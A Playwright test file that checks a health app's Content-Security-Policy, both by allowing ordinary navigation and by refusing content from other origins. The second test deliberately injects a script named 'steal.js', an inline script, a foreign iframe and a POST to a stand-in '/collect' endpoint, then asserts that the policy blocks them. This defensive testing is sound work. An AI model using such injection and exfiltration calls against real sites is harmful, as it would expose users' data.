/*
 * Checks the app page's Content-Security-Policy from both sides: ordinary use must cause no
 * refusal, and content from other origins must be refused. Both tests install a recorder in the
 * page before the app loads, sign a resident in, act, and then read the recorded refusals back
 * from the page's window. The first test also reads the policy text out of its meta tag and checks
 * single directives in it.
 */
import type { Page } from '@playwright/test'

import { openSignedIn, RESIDENT } from './account-helpers'
import { SHOP_ORIGIN } from './shop-helpers'
import { expect, routeNames, test } from './support/standin'

interface Violation {
  directive: string
  blocked: string
}

/** Runs in the page: keeps every refusal of the page's policy from the first script on. */
function recordViolations() {
  // The same array is held by the listener below and by window, so a later evaluate sees what was
  // pushed. The function is sent to the page as source text, so it can use nothing from this
  // module except types.
  const seen: Violation[] = ((window as unknown as { __violations: Violation[] }).__violations = [])
  document.addEventListener('securitypolicyviolation', (e) =>
    seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
  )
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations)

/**
 * A meta tag without a content attribute gives an empty text, so the matches on it fail as plain
 * assertions.
 */
const policy = (page: Page) =>
  page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content')
    .then((text) => text ?? '')

test.describe("the app page's Content-Security-Policy", () => {
  test('the app runs under it: home, the shop tab and a web page screen refuse nothing', async ({
    page,
  }) => {
    // Init scripts apply to pages loaded after this call, so it has to come before the sign-in
    // opens the app.
    await page.addInitScript(recordViolations)
    await openSignedIn(page, RESIDENT, null)
    const text = await policy(page)
    const frames = /(?:^|; )frame-src ([^;]*)/.exec(text)?.[1].split(' ')
    expect(frames).toContain(SHOP_ORIGIN)
    expect(text).toMatch(/(^|; )default-src 'self'(;|$)/)
    expect(text).toMatch(/(^|; )object-src 'none'(;|$)/)
    expect(text).not.toMatch(/(^| )\*( |;|$)/)

    await page.getByRole('tab', { name: '健康商城' }).click()
    const shop = page.getByTestId('shop-tab').frameLocator('[data-testid="shop-frame"]')
    await expect(shop.locator('#storage')).toContainText('"token":')

    // The inner evaluate runs first: the origin is known in the page, and the finished address is
    // then handed over as an argument.
    await page.evaluate(
      (url) => window.__lumeva!.pushNamed('home/web_preview', { url, title: '健康小贴士' }),
      await page.evaluate(() => `${location.origin}/standin/pages/a.html`),
    )
    await expect(
      page.frameLocator('[data-testid="web-preview-frame"]').getByRole('heading', {
        name: '健康小贴士 A',
      }),
    ).toBeVisible()
    expect(await routeNames(page)).toEqual(['/main', 'home/web_preview'])
    expect(await violations(page)).toEqual([])
  })

  test('a script, an inline script, a frame and a request of another origin are refused', async ({
    page,
  }) => {
    await page.addInitScript(recordViolations)
    await openSignedIn(page, RESIDENT, null)
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { __injected?: boolean }
      const script = document.createElement('script')
      script.src = 'https://scripts.elsewhere.example/steal.js'
      document.head.appendChild(script)
      const inline = document.createElement('script')
      inline.textContent = 'window.__injected = true'
      document.head.appendChild(inline)
      const frame = document.createElement('iframe')
      frame.src = 'https://pages.elsewhere.example/'
      document.body.appendChild(frame)
      // Both outcomes become a value, so a rejected fetch does not make the whole evaluate throw.
      // A network failure would reject too; the recorded connect-src entry below is what ties it
      // to the policy.
      const request = await fetch('https://api.elsewhere.example/collect', { method: 'POST' }).then(
        () => 'sent',
        () => 'refused',
      )
      frame.remove()
      return { request, injected: w.__injected === true }
    })
    expect(outcome).toEqual({ request: 'refused', injected: false })
    // Refusals reach the recorder as events, possibly after the evaluate has returned, so the list
    // is polled. Sorting makes the comparison independent of their order.
    await expect
      .poll(async () => (await violations(page)).map((v) => `${v.directive} ${v.blocked}`).sort())
      .toEqual([
        'connect-src https://api.elsewhere.example/collect',
        // A frame's refused address is told as its origin only.
        'frame-src https://pages.elsewhere.example',
        'script-src-elem https://scripts.elsewhere.example/steal.js',
        'script-src-elem inline',
      ])
  })
})
